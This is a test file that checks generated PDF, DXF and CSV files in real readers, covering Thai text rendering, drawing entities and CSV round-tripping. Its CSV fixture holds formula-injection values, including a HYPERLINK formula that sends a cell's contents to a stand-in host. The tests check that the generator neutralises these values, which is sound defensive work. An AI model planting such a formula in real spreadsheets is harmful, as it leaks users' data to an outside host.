// PDF, DXF and CSV files as real readers see them: qpdf and poppler for the
// PDF, the ezdxf library and LibreOffice Draw for the drawing, LibreOffice
// Calc for the CSV.
import { describe, it, expect, beforeAll, afterAll } from 'vitest';
import { mkdtempSync, readFileSync, rmSync, writeFileSync } from 'node:fs';
import { tmpdir } from 'node:os';
import { join } from 'node:path';
import { toCSV, toDXF, toPDF } from '../../app/file-generators/index.js';
import { libreOfficeConvert, parseCsv, pythonJson, readText, run, runOk, writeBytes } from './readers.js';

const PDF_LINES = ['f(x) = (a\\b)', 'ภาษาไทย', 'tab\there', '', 'emoji 😀 end', ...Array.from({ length: 50 }, (_, i) => `line ${i}`)];

// Thai with every kind of mark: upper and lower vowels, tone marks on their
// own and stacked on an upper vowel, SARA AM (drawn as two glyphs) under a
// tone mark, and Latin and digits in the same line.
const THAI_LINES = ['สวัสดีครับ ที่นี่ประเทศไทย', 'น้ำ กิ่ง ปู่ ทำ ผู้ใหญ่ ฤๅษี', 'ราคา 1,250.50 บาท (VAT 7%)'];

const PDFS = {
  'report.pdf': toPDF({ title: 'Report (2024)', lines: PDF_LINES }),
  'thai.pdf': toPDF({ title: 'รายงาน', lines: THAI_LINES }),
  'vowel.pdf': toPDF({ lines: ['กี'] }),
  'vowel-and-tone.pdf': toPDF({ lines: ['กี่'] }),
  'empty.pdf': toPDF({}),
  'one-page.pdf': toPDF({ lines: Array.from({ length: 52 }, (_, i) => `p${i}`) }),
  'two-pages.pdf': toPDF({ lines: Array.from({ length: 53 }, (_, i) => `p${i}`) }),
};

// Lines, circles and texts: the entities ezdxf reads as a document.
const PLAN = toDXF({
  entities: [
    { type: 'line', x1: 0, y1: 0, x2: 100, y2: 50.5, layer: 'walls' },
    { type: 'LINE', x1: -10, y1: 2, x2: 3, y2: 4 },
    { type: 'circle', cx: 50, cy: 25, r: 12.5, layer: 'doors' },
    { type: 'text', x: 10, y: 80, text: 'ห้องนอน 1', layer: 'labels' },
    { type: 'text', x: 1, y: 2, height: 5, text: 'Kitchen', layer: 'walls' },
    { type: 'text', x: 0, y: 10, text: 'ชั้น 2 😀 café \\U+0041', layer: 'ผนัง/ชั้น 2' },
    { type: 'circle', cx: 0, cy: 0, r: 1, layer: 'WALLS' },
    { type: 'arc', layer: 'unused' },
  ],
});

// All four entity types, polylines included.
const MIXED = toDXF({
  entities: [
    { type: 'line', x1: 0, y1: 0, x2: 100, y2: 50, layer: 'walls' },
    { type: 'circle', cx: 50, cy: 50, r: 20, layer: 'doors' },
    { type: 'text', x: 10, y: 80, text: 'Hello', layer: 'labels' },
    { type: 'text', x: 10, y: 60, text: 'ห้องนอน 😀 \\U+0041', layer: 'ผนัง' },
    { type: 'polyline', points: [[0, 0], [30, 0], [30, 30], [0, 30]], closed: true, layer: 'outline' },
    { type: 'polyline', points: [[60, 60], [90, 70], [120, 60]], layer: 'outline' },
  ],
});

const CSV_ROWS = [
  ['ชื่อ', 'หมายเหตุ', 'ยอด'],
  ['กาแฟ, เย็น', 'say "hi"', 45.5],
  ['two\nlines', '=1+1', -3],
  ['+SUM(1,2)', '-2+3', '@SUM(1)'],
  ['=HYPERLINK("http://x.test/?"&A1)', '', 0],
];

let dir: string;
let drawDir: string;
let csvDir: string;

beforeAll(() => {
  dir = mkdtempSync(join(tmpdir(), 'drawing-readers-'));
  for (const [name, bytes] of Object.entries(PDFS)) writeBytes(dir, name, bytes);
  writeBytes(dir, 'plan.dxf', PLAN);
  writeBytes(dir, 'mixed.dxf', MIXED);
  writeBytes(dir, 'table.csv', toCSV(CSV_ROWS));
  // The same formula unguarded, to show that the reader does run formulas.
  writeFileSync(join(dir, 'raw.csv'), '=1+1,x\r\n');
  const profile = join(dir, 'profile');
  drawDir = join(dir, 'svg');
  csvDir = join(dir, 'csv');
  libreOfficeConvert({ profile, outDir: drawDir, files: [join(dir, 'mixed.dxf')], to: 'svg' });
  libreOfficeConvert({
    profile, outDir: csvDir, files: [join(dir, 'table.csv'), join(dir, 'raw.csv')],
    infilter: 'CSV:44,34,76,1', to: 'csv:Text - txt - csv (StarCalc):44,34,76,1,,0,false,true,false,false,false',
  });
}, 240_000);

afterAll(() => {
  if (dir) rmSync(dir, { recursive: true, force: true });
});

describe('PDF in real readers', () => {
  it('passes qpdf --check', () => {
    for (const name of Object.keys(PDFS)) {
      const result = run('qpdf', ['--check', join(dir, name)]);
      expect({ name, status: result.status, warnings: result.stderr }).toEqual({ name, status: 0, warnings: '' });
      expect(result.stdout).toContain('No syntax or stream encoding errors found');
    }
  });

  it.each([
    ['empty.pdf', 1],
    ['one-page.pdf', 1],
    ['two-pages.pdf', 2],
    ['report.pdf', 2],
    ['thai.pdf', 1],
  ])('%s has %i pages', (name, pages) => {
    expect(runOk('pdfinfo', [join(dir, name)])).toMatch(new RegExp(`^Pages:\\s+${pages}$`, 'm'));
  });

  it('gives back its lines through pdftotext, 52 a page', () => {
    // pdftotext drops empty lines and leading blanks; pages end with a form feed.
    const pages = runOk('pdftotext', [join(dir, 'report.pdf'), '-']).split('\f').slice(0, -1)
      .map((page) => page.split('\n').filter((line) => line !== ''));
    const shown = ['Report (2024)', 'f(x) = (a\\b)', 'ภาษาไทย', 'tab?here', 'emoji ? end', ...PDF_LINES.slice(5)];
    expect(pages).toEqual([shown.slice(0, 50), shown.slice(50)]);
    // Title, empty line and 50 lines fill the first page; the last five lines are left.
    expect(pages[1]).toEqual(['line 45', 'line 46', 'line 47', 'line 48', 'line 49']);
  });

  it('embeds a subset font with a ToUnicode map for Thai, and only then', () => {
    const fonts = (name: string) => runOk('pdffonts', [join(dir, name)]).split('\n').slice(2).filter(Boolean);
    expect(fonts('thai.pdf')).toEqual([expect.stringMatching(/^[A-Z]{6}\+Sarabun-Regular\s+CID TrueType\s+Identity-H\s+yes\s+yes\s+yes\s+3\s+0$/)]);
    expect(fonts('one-page.pdf')).toEqual([expect.stringMatching(/^Helvetica\s+Type 1\s+Standard\s+no\s+no\s+no\s+3\s+0$/)]);
  });

  it('gives back Thai text exactly through pdftotext', () => {
    expect(runOk('pdftotext', [join(dir, 'thai.pdf'), '-']).split('\n').filter((line) => line !== '' && line !== '\f'))
      .toEqual(['รายงาน', ...THAI_LINES]);
  });

  // The shaper's work, as a renderer draws it: a tone mark on an upper vowel
  // is lifted above the vowel (unshaped, the two would be drawn over each other).
  it('draws a tone mark above an upper vowel', () => {
    const topInk = (name: string) => {
      runOk('pdftoppm', ['-r', '300', '-gray', '-f', '1', '-l', '1', '-x', '200', '-y', '0', '-W', '300', '-H', '200', join(dir, name), join(dir, name)]);
      const image = readFileSync(join(dir, `${name}-1.pgm`));
      const header = /^P5\s+(\d+)\s+(\d+)\s+255\s/.exec(image.toString('latin1', 0, 40))!;
      const [width, height] = [Number(header[1]), Number(header[2])];
      const pixels = image.subarray(header[0].length);
      for (let y = 0; y < height; y += 1) {
        if (pixels.subarray(y * width, (y + 1) * width).some((value) => value < 128)) return y;
      }
      return height;
    };
    const vowel = topInk('vowel.pdf');
    const stacked = topInk('vowel-and-tone.pdf');
    // Nothing runs off the top of the page, and the mark stands clear above the vowel.
    expect(stacked).toBeGreaterThan(0);
    expect(vowel - stacked).toBeGreaterThan(6);
  });
});

// The drawing as ezdxf reads it without being told an encoding: it takes
// the declared code page, or Windows-1252 without one. Its plain loader
// hands \U+ escapes to the application, which decodes them with ezdxf's
// own decoder; its recovering loader decodes them itself. ezdxf decodes
// each escape to one UTF-16 code unit, so a character beyond the BMP
// arrives as its surrogate pair: a reader working in UTF-16 joins the pair
// by itself (LibreOffice does, see the Draw test below), a Python string
// must be told to.
// The file is read under other code pages too, which must change nothing.
const READ_PLAN = `
import ezdxf, ezdxf.recover, json, sys

def text(s, decode):
    return decode(s).encode("utf-16-le", "surrogatepass").decode("utf-16-le")

def describe(doc, decode=ezdxf.decode_dxf_unicode):
    # ezdxf adds its own "Defpoints" layer when it loads a drawing.
    out = {"layers": [text(l.dxf.name, decode) for l in doc.layers if l.dxf.name != "Defpoints"], "entities": []}
    for e in doc.modelspace():
        t = e.dxftype()
        if t == "LINE": v = [list(e.dxf.start), list(e.dxf.end)]
        elif t == "CIRCLE": v = [list(e.dxf.center), e.dxf.radius]
        elif t == "TEXT": v = [list(e.dxf.insert), e.dxf.height, text(e.dxf.text, decode)]
        else: v = None
        out["entities"].append([t, text(e.dxf.layer, decode), v])
    return out

path = sys.argv[1]
doc = ezdxf.readfile(path)
recovered, auditor = ezdxf.recover.readfile(path)
print(json.dumps({
    "version": doc.dxfversion,
    "encoding": doc.encoding,
    "plain": describe(doc),
    "recovered": describe(recovered, lambda s: s),
    "recoverProblems": [e.message for e in auditor.errors],
    "codePages": {cp: describe(ezdxf.readfile(path, encoding=cp)) for cp in ["cp874", "cp932", "cp1251", "utf-8"]},
}, ensure_ascii=False))
`;

// This ezdxf refuses a LWPOLYLINE without subclass markers, so polylines are
// read through its tag loader and compiler, which check every group pair
// and turn each 10/20 pair into a vertex. The file is opened in the code
// page ezdxf finds declared in it, as its own loader would.
const READ_TAGS = `
import json, sys
from ezdxf.filemanagement import dxf_file_info
from ezdxf.lldxf.tagger import ascii_tags_loader, tag_compiler
with open(sys.argv[1], encoding=dxf_file_info(sys.argv[1]).encoding) as f:
    tags = [[t.code, list(t.value) if isinstance(t.value, tuple) else t.value] for t in tag_compiler(iter(ascii_tags_loader(f)))]
print(json.dumps(tags, ensure_ascii=False))
`;

describe('DXF in real readers', () => {
  it('opens in ezdxf under its own encoding detection with lines, circles, Thai texts and layers', () => {
    const drawing = {
      layers: ['0', 'walls', 'doors', 'labels', 'ผนัง_ชั้น 2', 'unused'],
      entities: [
        ['LINE', 'walls', [[0, 0, 0], [100, 50.5, 0]]],
        ['LINE', '0', [[-10, 2, 0], [3, 4, 0]]],
        ['CIRCLE', 'doors', [[50, 25, 0], 12.5]],
        ['TEXT', 'labels', [[10, 80, 0], 2.5, 'ห้องนอน 1']],
        ['TEXT', 'walls', [[1, 2, 0], 5, 'Kitchen']],
        ['TEXT', 'ผนัง_ชั้น 2', [[0, 10, 0], 2.5, 'ชั้น 2 😀 café \\U+0041']],
        ['CIRCLE', 'WALLS', [[0, 0, 0], 1]],
      ],
    };
    expect(pythonJson(READ_PLAN, [join(dir, 'plan.dxf')])).toEqual({
      version: 'AC1009',
      encoding: 'cp1252',
      plain: drawing,
      recovered: drawing,
      recoverProblems: [],
      codePages: { cp874: drawing, cp932: drawing, cp1251: drawing, 'utf-8': drawing },
    });
  });

  it('gives ezdxf polylines as well-formed group pairs with their vertices', () => {
    const tags = pythonJson(READ_TAGS, [join(dir, 'mixed.dxf')]) as [number, unknown][];
    const polylines: unknown[][] = [];
    tags.forEach(([code, value], i) => {
      if (code !== 0 || value !== 'LWPOLYLINE') return;
      const end = tags.findIndex(([c], j) => j > i && c === 0);
      polylines.push(tags.slice(i + 1, end));
    });
    expect(polylines).toEqual([
      [[8, 'outline'], [90, 4], [70, 1], [10, [0, 0]], [10, [30, 0]], [10, [30, 30]], [10, [0, 30]]],
      [[8, 'outline'], [90, 3], [70, 0], [10, [60, 60]], [10, [90, 70]], [10, [120, 60]]],
    ]);
    expect(tags.at(-1)).toEqual([0, 'EOF']);
  });

  it('shows every entity, polylines included, in LibreOffice Draw', () => {
    const svg = readFileSync(join(drawDir, 'mixed.svg'), 'utf8');
    const shapes = svg.slice(svg.indexOf('class="SlideGroup"'));
    const lines = [...shapes.matchAll(/<line [^>]*x1="(-?\d+)" y1="(-?\d+)" x2="(-?\d+)" y2="(-?\d+)"/g)];
    const circles = [...shapes.matchAll(/<(?:circle|ellipse) [^>]*rx="(\d+)" ry="(\d+)"/g)];
    const paths = [...shapes.matchAll(/<path fill="none" [^>]*d="([^"]+)"/g)].map((m) => m[1]!);
    expect(lines).toHaveLength(1);
    // Drawing units become hundredths of a millimetre: the line spans 100 × 50.
    const [, x1, y1, x2, y2] = lines[0]!.map(Number);
    expect([Math.abs(x2! - x1!), Math.abs(y2! - y1!)]).toEqual([10000, 5000]);
    expect(circles.map((m) => [m[1], m[2]])).toEqual([['2000', '2000']]);
    expect(shapes).toContain('>Hello</tspan>');
    expect(shapes).toContain('>ห้องนอน 😀 \\U+0041</tspan>');
    expect(paths).toHaveLength(2);
    const closed = paths.find((d) => d.endsWith('Z'))!;
    const open = paths.find((d) => !d.endsWith('Z'))!;
    const points = (d: string) => (d.match(/-?\d+,-?\d+/g) ?? []).map((p) => p.split(',').map(Number) as [number, number]);
    const extent = (pts: [number, number][]) => [
      Math.max(...pts.map((p) => p[0])) - Math.min(...pts.map((p) => p[0])),
      Math.max(...pts.map((p) => p[1])) - Math.min(...pts.map((p) => p[1])),
    ];
    expect(points(closed)).toHaveLength(4);
    expect(extent(points(closed))).toEqual([3000, 3000]);
    expect(points(open)).toHaveLength(3);
    expect(extent(points(open))).toEqual([6000, 1000]);
  });
});

describe('CSV in a real spreadsheet', () => {
  it('starts with a UTF-8 byte order mark', () => {
    expect([...readFileSync(join(dir, 'table.csv')).subarray(0, 3)]).toEqual([0xef, 0xbb, 0xbf]);
  });

  it('gives back every cell, with formulas kept as text', () => {
    expect(parseCsv(readText(join(csvDir, 'raw.csv')))).toEqual([['2', 'x']]);
    expect(parseCsv(readText(join(csvDir, 'table.csv')))).toEqual([
      ['ชื่อ', 'หมายเหตุ', 'ยอด'],
      ['กาแฟ, เย็น', 'say "hi"', '45.5'],
      ['two\nlines', "'=1+1", '-3'],
      ["'+SUM(1,2)", "'-2+3", "'@SUM(1)"],
      ["'=HYPERLINK(\"http://x.test/?\"&A1)", '', '0'],
    ]);
  });
});
